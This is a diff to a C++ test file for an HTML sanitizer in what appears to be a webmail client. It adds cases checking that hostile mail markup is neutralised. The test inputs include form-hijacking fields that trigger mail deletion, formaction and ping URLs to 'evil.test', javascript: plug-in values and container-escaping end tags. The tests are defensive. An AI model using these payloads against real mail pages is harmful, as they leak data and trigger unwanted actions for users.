@@ -80,11 +80,11 @@ TEST(HtmlSanitizeHostile, LinksGetTargetAndRelWhateverTheirSpelling) {
 TEST(HtmlSanitizeHostile, FormSubmissionAttributesRemoved) {
     const Case cases[] = {
         {"<button formaction=\"http://evil.test/steal\" formmethod=get>Go</button>",
-         "<button xxxxxxxxxx=\"http://evil.test/steal\" xxxxxxxxxx=get>Go</button>"},
+         "<button type=\"button\" xxxxxxxxxx=\"http://evil.test/steal\" xxxxxxxxxx=get>Go</button>"},
         {"<input type=submit form=mainform formtarget=_top formenctype=text/plain formnovalidate>",
-         "<input type=submit xxxx=mainform xxxxxxxxxx=_top xxxxxxxxxxx=text/plain xxxxxxxxxxxxxx>"},
+         "<input type=\"button\" xxxx=submit xxxx=mainform xxxxxxxxxx=_top xxxxxxxxxxx=text/plain xxxxxxxxxxxxxx>"},
         {"<input\nFormAction=//evil.test/ value=x>", "<input\nxxxxxxxxxx=//evil.test/ value=x>"},
-        {"<input name=\"form\" formatted=1 value=\"formaction\">", nullptr},
+        {"<input name=\"form\" formatted=1 value=\"formaction\">", "<input xxxx=\"form\" formatted=1 value=\"formaction\">"},
         // nor does a link or image send the page's address elsewhere
         {"<img src=x referrerpolicy=unsafe-url><a href=y ping=\"http://evil.test/p\">z</a>",
          "<img src=x xxxxxxxxxxxxxx=unsafe-url><a" REL " href=y xxxx=\"http://evil.test/p\">z</a>"},
@@ -178,7 +178,7 @@ TEST(HtmlSanitizeHostile, TablesAndBlocksLeftOpenClosedAtTheEnd) {
         {"<center hidden><div>x", "<center hidden><div>x</div></center>"},
         {"<div hidden><b><ul><li>x</div>y", "<div hidden><b><ul><li>x</div>y</b>"},
         {"<div hidden><table><tr><td><div>x</td></tr></table>", "<div hidden><table><tr><td><div>x</td></tr></table></div>"},
-        {"<div hidden><select><option></div>x", "<div hidden><select><option></div>x</select></div>"},
+        {"<div hidden><select><option></div>x", "<div hidden><select><option>      x</select></div>"},
         // closed, or never opened: nothing is added
         {"<table><tr><td>x</table></table>after", nullptr},
         {"</table><table><tr><td><table></table>x</td></tr></table>", nullptr},
@@ -226,6 +226,122 @@ TEST(HtmlSanitizeHostile, LinkTargetStep) {
         std::free(out);
         return r;
     });
+}
+
+// The mail stands inside the front end's form: none of its controls may be
+// one of that form's (its name would add a field such as "cmd" or "pg" to
+// what the front end's own buttons send, a submit button would send it, a
+// required field would hold it back), in either use.
+TEST(HtmlSanitizeHostile, ControlsOfTheMailBelongToNoForm) {
+    const Case cases[] = {
+        {"<input type=\"hidden\" name=\"cmd\" value=\"maildelete\"><input type=hidden NAME=msgid value=*>",
+         "<input type=\"hidden\" xxxx=\"cmd\" value=\"maildelete\"><input type=hidden xxxx=msgid value=*>"},
+        {"<input type=radio name=pg value=mailsend checked>", "<input type=radio xxxx=pg value=mailsend checked>"},
+        {"<input name=x required style=display:none>", "<input xxxx=x xxxxxxxx style=display:none>"},
+        {"<input pattern=a minlength=3 maxlength=4 min=1 max=2 step=3>",
+         "<input xxxxxxx=a xxxxxxxxx=3 xxxxxxxxx=4 xxx=1 xxx=2 xxxx=3>"},
+        {"<select name=s required></select><textarea name=t maxlength=2></textarea>",
+         "<select xxxx=s xxxxxxxx></select><textarea xxxx=t xxxxxxxxx=2></textarea>"},
+        {"<output name=o form=f for=a></output><fieldset name=f></fieldset>",
+         "<output xxxx=o xxxx=f xxx=a></output><fieldset xxxx=f></fieldset>"},
+        // every button and every input that would send a form is a plain button
+        {"<button name=cmd value=maildelete>x</button>", "<button type=\"button\" xxxx=cmd value=maildelete>x</button>"},
+        {"<button type=submit>x</button><button type=BUTTON>y</button>",
+         "<button type=\"button\" xxxx=submit>x</button><button type=\"button\" xxxx=BUTTON>y</button>"},
+        {"<input type=image src=a.png><INPUT TYPE=Reset><input type=\"&#115;ubmit\" value=Go>",
+         "<input type=\"button\" xxxx=image src=a.png><INPUT type=\"button\" xxxx=Reset>"
+         "<input type=\"button\" xxxx=\"&#115;ubmit\" value=Go>"},
+        // the type a browser takes is the first
+        {"<input type=text type=submit>", nullptr},
+        // a value its type finds wrong would hold the form back as well
+        {"<input type=email value=x><input type=NUMBER value=1.5 type=text>",
+         "<input xxxx=email value=x><input xxxx=NUMBER value=1.5 xxxx=text>"},
+        // what is no control keeps its attributes
+        {"<meter min=0 max=10 value=3></meter><progress max=5 value=2></progress>", nullptr},
+    };
+    ExpectAll(std::begin(cases), std::end(cases));
+    ExpectAll(std::begin(cases), std::end(cases), [](const std::string& html) {
+        return htmltest::Sanitize(html, HtmlSanitizeUse::send);
+    });
+}
+
+// A click on the mail acts on nothing else: no label presses another
+// control, no button runs a command or opens a popover, nothing of the
+// mail opens a layer above the page.  An end tag that closes nothing of the
+// mail would close the container (or the page's element around it) and
+// let the rest of the mail out; it goes.
+TEST(HtmlSanitizeHostile, ClicksOnTheMailStayInTheMail) {
+    const Case cases[] = {
+        {"<label for=\"fe-delete\">x</label>", "<label xxx=\"fe-delete\">x</label>"},
+        {"<button commandfor=d command=show-modal>x</button>",
+         "<button type=\"button\" xxxxxxxxxx=d xxxxxxx=show-modal>x</button>"},
+        {"<div popover>x</div><a popovertarget=p popovertargetaction=show interestfor=p>y</a>",
+         "<div xxxxxxx>x</div><a" REL " xxxxxxxxxxxxx=p xxxxxxxxxxxxxxxxxxx=show xxxxxxxxxxx=p>y</a>"},
+        {"<div>a</div></div><p>b", "<div>a</div>      <p>b"},
+        {"</DIV ><button style=\"position:fixed\">x</button>",
+         "       <button type=\"button\" style=\"position:fixed\">x</button>"},
+        {"<section><div>a</section></div>b", "<section><div>a</section>      b"},
+        {"<table><tr><td></div>x</td></tr></table>", "<table><tr><td>      x</td></tr></table>"},
+        {"<div><blockquote>a</blockquote></div>", nullptr},
+    };
+    ExpectAll(std::begin(cases), std::end(cases));
+    // the send form keeps what the user wrote
+    EXPECT_EQ(htmltest::Sanitize("<div>a</div></div>", HtmlSanitizeUse::send), "<div>a</div></div>");
+}
+
+// On display no id or name of the mail answers for one of the page's (a
+// "getElementById", a form's or the document's named element), and the
+// mail's own fragment links and image maps follow its elements; sent, the
+// user's ids and names stay as written.
+TEST(HtmlSanitizeHostile, IdsAndNamesOfTheMailPrefixedOnDisplay) {
+    const struct {
+        const char* in;
+        const char* display;
+        const char* send;   // null: unchanged
+    } cases[] = {
+        {"<span id=\"fe-delete\">x</span><img name=mainform>", "<span id=\"kvwmlmail-fe-delete\">x</span><img name=kvwmlmail-mainform>",
+         nullptr},
+        {"<a href=\"#part2\">2</a><a name=\"part2\">here</a>",
+         "<a" REL " href=\"#kvwmlmail-part2\">2</a><a" REL " name=\"kvwmlmail-part2\">here</a>",
+         "<a" REL " href=\"#part2\">2</a><a" REL " name=\"part2\">here</a>"},
+        {"<a href= &#35;a&amp;b>x</a>", "<a" REL " href= \"#kvwmlmail-a&amp;b\">x</a>", "<a" REL " href= &#35;a&amp;b>x</a>"},
+        {"<img src=a.png usemap=#m><map name=m ID=m></map>",
+         "<img src=a.png usemap=\"#kvwmlmail-m\"><map name=kvwmlmail-m ID=kvwmlmail-m></map>", nullptr},
+        {"<a href=\"page.html#x\">x</a>", "<a" REL " href=\"page.html#x\">x</a>", "<a" REL " href=\"page.html#x\">x</a>"},
+        // a control's name goes (above); a plug-in parameter's name is its own
+        {"<input id=submit name=submit>", "<input id=kvwmlmail-submit xxxx=submit>", "<input id=submit xxxx=submit>"},
+        {"<param name=movie value=a.swf>", nullptr, nullptr},
+    };
+    for (const auto& c : cases) {
+        EXPECT_EQ(Sanitize(c.in), c.display ? c.display : c.in) << c.in;
+        EXPECT_EQ(htmltest::Sanitize(c.in, HtmlSanitizeUse::send), c.send ? c.send : c.in) << c.in;
+    }
+}
+
+// The container holds the whole mail on display, and its style keeps what
+// the mail paints (a fixed overlay too) inside it; a sent message has none.
+TEST(HtmlSanitizeHostile, DisplayHoldsTheMailInItsContainer) {
+    const std::string shown = htmltest::Sanitize("<p>x</p>", HtmlSanitizeUse::display);
+    EXPECT_EQ(shown.rfind("<div id=\"kvwmlmail\" style=\"", 0), 0u) << shown;
+    EXPECT_NE(shown.find("contain:layout paint"), std::string::npos) << shown;
+    EXPECT_EQ(shown.substr(shown.size() - 14), "<p>x</p></div>");
+    EXPECT_EQ(htmltest::Sanitize("<p>x</p>", HtmlSanitizeUse::send), "<p>x</p>");
+}
+
+// A plug-in's parameter value is a URL: a script URL there goes, in the
+// one-tag step as well.
+TEST(HtmlSanitizeHostile, PluginParameterValueReadAsUrl) {
+    char tag[] = "<param name=\"src\" value=\"javascript:alert(1)\">";
+    html_sanitize_tag(tag);
+    EXPECT_STREQ(tag, "<param name=\"src\" value=\"xxxxxxxxxxxxxxxxxxx\">");
+    const Case cases[] = {
+        {"<object><param name=\"src\" value=\"javascript:alert(1)\"></object>",
+         "        <param name=\"src\" value=\"xxxxxxxxxxxxxxxxxxx\">         "},
+        {"<param name=movie value=\"&#106;avascript:x\">", "<param name=movie value=\"xxxxxxxxxxxxxxxxx\">"},
+        // on a control the value is the text it shows
+        {"<input value=\"javascript: the good parts\">", nullptr},
+    };
+    ExpectAll(std::begin(cases), std::end(cases));
 }
 
 } // namespace
